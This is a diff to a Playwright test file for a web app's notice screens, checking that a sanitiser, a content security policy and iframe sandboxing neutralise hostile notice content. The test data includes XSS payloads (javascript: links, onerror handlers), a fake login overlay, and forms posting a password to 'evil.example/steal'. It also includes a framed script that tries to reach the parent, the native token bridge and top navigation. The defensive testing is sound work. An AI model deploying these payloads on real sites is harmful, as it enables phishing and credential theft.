@@ -1,10 +1,12 @@
 import type { Frame, Page } from '@playwright/test'
-import { test, expect, DEMO_COMMUNITY, DEMO_TOKEN, lastBody, toastText, waitForCall } from './support'
+import { test, expect, DEMO_COMMUNITY, DEMO_TOKEN, fromSanitiser, lastBody, toastText, waitForCall } from './support'
 
 const creds = { token: DEMO_TOKEN, communityCode: DEMO_COMMUNITY }
 const items = (page: Page) => page.locator('.notices__item')
 const backArrow = (page: Page) => page.locator('.van-nav-bar__left')
 const frame = (page: Page) => page.locator('iframe.banner-content__frame')
+/** A record the back end would never send, as a reply. */
+const record = (fields: object) => ({ resultCode: 0, resultDesc: 'success', data: { id: 'EVIL', title: '测试', linkUrl: '', markdownText: '', ...fields } })
 
 /** Scrolls the lazy list until its end text shows. */
 async function scrollToEnd(page: Page) {
@@ -146,9 +148,7 @@ test.describe('hostile notice content', () => {
     '<object data="javascript:window.__pwned=\'object\'"></object>',
   ].join('')
 
-  const record = (fields: object) => ({ resultCode: 0, resultDesc: 'success', data: { id: 'EVIL', title: '测试', linkUrl: '', markdownText: '', ...fields } })
-
-  test('rich text runs nothing, whatever it carries, and keeps its text', async ({ page, openScreen, backEnd }) => {
+  test('rich text runs nothing, whatever it carries, and keeps its text', async ({ page, openScreen, backEnd, policyReports }) => {
     await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ markdownText: HOSTILE }) })
     await openScreen('/notice/Detail', { ...creds, id: 'EVIL', from: 'h5' })
     await expect(page.locator('.banner-content__text .kept')).toHaveText('停水通知正文')
@@ -166,6 +166,73 @@ test.describe('hostile notice content', () => {
     )
     expect(risky).toEqual([])
     await expect(page).toHaveURL(/id=EVIL/)
+    // What the policy reported was seen only while the sanitiser parsed the markup.
+    expect(policyReports.take(fromSanitiser).length).toBeGreaterThan(0)
+  })
+
+  test('rich text shaped to take the page stays inside its box, under a bar whose arrow still works', async ({ page, openScreen, backEnd, policyReports }) => {
+    const markup = [
+      '<p class="kept" style="color: #d00; position: relative; top: -300px">停水通知正文</p>',
+      '<style>@import url(https://evil.example/a.css); body { display: none }</style>',
+      '<div class="cover" style="position: fixed; inset: 0; width: 100vw; height: 100vh; z-index: 2147483647; background: #fff; transform: translateY(-80px)">请重新登录</div>',
+      '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>',
+      '<a class="out" href="https://www.example.com/more" target="_top">更多</a>',
+    ].join('')
+    await page.route(/evil\.example/, (route) => route.abort())
+    await openScreen('/notice')
+    await backEnd.fault({ path: '/pms/banner/:id', json: record({ markdownText: markup }) })
+    await items(page).first().click()
+    await expect(page.locator('.banner-content__text .kept')).toHaveText('停水通知正文')
+    await expect(page.locator('.kept')).toHaveAttribute('style', 'color: rgb(221, 0, 0)')
+    await expect(page.locator('body')).toBeVisible()
+    await expect(page.locator('.banner-content form, .banner-content input, .banner-content style')).toHaveCount(0)
+    const box = (await page.locator('.banner-content__text').boundingBox())!
+    const cover = (await page.locator('.cover').boundingBox())!
+    expect(cover.y).toBeGreaterThanOrEqual(box.y)
+    expect(cover.y + cover.height).toBeLessThanOrEqual(box.y + box.height + 1)
+    await expect(page.locator('.out')).toHaveAttribute('target', '_blank')
+    await expect(page.locator('.out')).toHaveAttribute('rel', 'noopener noreferrer')
+    // A real tap, which fails when anything covers the arrow.
+    await backArrow(page).click({ timeout: 2000 })
+    await expect(page).toHaveURL(/#\/notice\?/)
+    policyReports.take(fromSanitiser)
+  })
+
+  test('with the sanitiser switched off, the host page\'s policy alone stops a hostile notice', async ({ page, openScreen, backEnd, policyReports, pageErrors }) => {
+    await page.addInitScript(() => {
+      ;(window as unknown as { __testSwitches: object }).__testSwitches = { rawRichText: true }
+    })
+    const requests: string[] = []
+    page.on('request', (r) => void (/evil\.example/.test(r.url()) && requests.push(r.url())))
+    await page.route(/evil\.example/, (route) => route.abort())
+    const markup = [
+      '<p class="kept">停水通知正文</p>',
+      '<img src="/api/files/none.png" onerror="window.__pwned = \'onerror\'">',
+      '<a id="js-link" href="javascript:window.__pwned = \'link\'">查看详情</a>',
+      '<style>body { display: none }</style>',
+      '<base href="https://evil.example/">',
+      '<object data="https://evil.example/x.swf" type="application/x-shockwave-flash"></object>',
+      '<iframe src="http://evil.example/frame"></iframe>',
+      '<form id="steal" action="http://evil.example/steal" method="post"><input name="password" value="123456"><button id="login">登录</button></form>',
+    ].join('')
+    await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ markdownText: markup }) })
+    await openScreen('/notice/Detail', { ...creds, id: 'EVIL', from: 'h5' })
+    await expect(page.locator('.banner-content__text .kept')).toHaveText('停水通知正文')
+    // The markup really is in the page, unsanitised.
+    await expect(page.locator('.banner-content__text form#steal')).toHaveCount(1)
+    await page.locator('#js-link').click()
+    // Tapped from the page, so the test does not wait on a navigation the policy never lets start.
+    await page.evaluate(() => document.getElementById('login')!.click())
+    await page.waitForTimeout(500)
+    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
+    // Read at once: Playwright still counts the refused submission as a navigation on its way.
+    expect(await page.evaluate(() => location.href)).toMatch(/id=EVIL/)
+    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
+    expect(requests).toEqual([])
+    const refused = new Set(policyReports.take().map((r) => r.directive))
+    expect([...refused]).toEqual(expect.arrayContaining(['base-uri', 'form-action', 'frame-src', 'object-src', 'script-src-attr', 'script-src-elem', 'style-src-elem']))
+    // The refusals' console lines are the reports just claimed.
+    pageErrors.splice(0, pageErrors.length, ...pageErrors.filter((e) => !/Failed to load resource/.test(e)))
   })
 
   for (const linkUrl of ['javascript:parent.__pwned="frame"', ' JavaScript:parent.__pwned="frame"', 'data:text/html,<script>parent.__pwned="data"</script>']) {
@@ -178,6 +245,81 @@ test.describe('hostile notice content', () => {
       expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
     })
   }
+})
+
+test.describe('linked pages in the frame', () => {
+  /** A linked page that tries, as it loads, to reach the app, prompt the native side, open a window and move the app's page. */
+  const ESCAPING_PAGE = `<!doctype html><meta charset="utf-8"><body>
+<a id="top" href="https://notice.example.com/away" target="_top">打开</a>
+<a id="blank" href="https://notice.example.com/away" target="_blank">新窗口</a>
+<form id="form" action="https://notice.example.com/posted" method="post"><input name="q" value="1"><button id="send">提交</button></form>
+<script>
+const tried = {}
+const attempt = (name, fn) => { try { tried[name] = String(fn()) } catch (e) { tried[name] = 'refused' } }
+attempt('origin', () => self.origin)
+attempt('storage', () => (localStorage.setItem('k', '1'), 'works'))
+attempt('parentAddress', () => parent.location.href)
+attempt('bridge', () => typeof parent.__native)
+attempt('prompt', () => prompt('{"sysFunc":"getToken:"}', ''))
+attempt('popup', () => window.open('https://notice.example.com/popup') ? 'opened' : 'none')
+attempt('top', () => { top.location.href = 'https://notice.example.com/away'; return 'asked' })
+document.body.dataset.tried = JSON.stringify(tried)
+</script>`
+
+  async function framed(page: Page) {
+    const inner = (await frame(page).elementHandle())!.contentFrame()
+    const f = (await inner)!
+    await f.waitForSelector('body[data-tried]', { state: 'attached' })
+    return { frame: f, tried: JSON.parse((await f.locator('body').getAttribute('data-tried'))!) as Record<string, string> }
+  }
+
+  /** The frame's own complaints about what its sandbox refused are expected here. */
+  const sandboxComplaints = (errors: string[]) => errors.splice(0, errors.length, ...errors.filter((e) => !/sandbox|allow-modals|allow-popups|Unsafe attempt|Blocked/i.test(e)))
+
+  test('a page of another origin runs its scripts and forms, but cannot reach the app, prompt, open windows or move the page', async ({ page, openScreen, backEnd, pageErrors }) => {
+    const referrers: (string | undefined)[] = []
+    const windows: string[] = []
+    const dialogs: string[] = []
+    page.context().on('page', (p) => void windows.push(p.url()))
+    page.on('dialog', (d) => void (dialogs.push(d.message()), d.dismiss()))
+    await page.route('https://notice.example.com/**', (route) => {
+      referrers.push(route.request().headers().referer)
+      const posted = route.request().url().endsWith('/posted')
+      return route.fulfill({ contentType: 'text/html; charset=utf-8', body: posted ? '<p id="posted">已提交</p>' : ESCAPING_PAGE })
+    })
+    await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ linkUrl: 'https://notice.example.com/page' }) })
+    await openScreen('/bannerInfo', { ...creds, id: 'EVIL' })
+    await expect(frame(page)).toHaveAttribute('sandbox', 'allow-scripts allow-forms allow-same-origin')
+    await expect(frame(page)).toHaveAttribute('referrerpolicy', 'no-referrer')
+    const { frame: inner, tried } = await framed(page)
+    expect(tried).toMatchObject({ origin: 'https://notice.example.com', parentAddress: 'refused', bridge: 'refused', prompt: 'null', popup: 'none', top: 'refused' })
+    // Taps inside the page: neither link leaves the app or opens a window.
+    await inner.locator('#top').click()
+    await inner.locator('#blank').click()
+    await page.waitForTimeout(300)
+    expect(page.url()).toMatch(/#\/bannerInfo\?/)
+    // Its own form works, inside the frame.
+    await inner.locator('#send').click()
+    await expect(page.frameLocator('iframe.banner-content__frame').locator('#posted')).toHaveText('已提交')
+    expect(page.url()).toMatch(/#\/bannerInfo\?/)
+    expect(windows).toEqual([])
+    expect(dialogs).toEqual([])
+    // The app's address (its path, at least) is never sent to the linked page.
+    expect(referrers[0]).toBeUndefined()
+    sandboxComplaints(pageErrors)
+  })
+
+  test('a page of the app\'s own origin is framed as an origin of its own', async ({ page, openScreen, backEnd, pageErrors }) => {
+    const own = `${backEnd.url}/api/files/uploaded-page.html`
+    await page.route(own, (route) => route.fulfill({ contentType: 'text/html', body: ESCAPING_PAGE }))
+    await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ linkUrl: own }) })
+    await openScreen('/notice/Detail', { ...creds, id: 'EVIL', from: 'h5' })
+    await expect(frame(page)).toHaveAttribute('sandbox', 'allow-scripts allow-forms')
+    const { tried } = await framed(page)
+    expect(tried).toMatchObject({ origin: 'null', storage: 'refused', parentAddress: 'refused', bridge: 'refused', prompt: 'null', popup: 'none', top: 'refused' })
+    expect(page.url()).toMatch(/#\/notice\/Detail\?/)
+    sandboxComplaints(pageErrors)
+  })
 })
 
 test.describe('policy pages', () => {
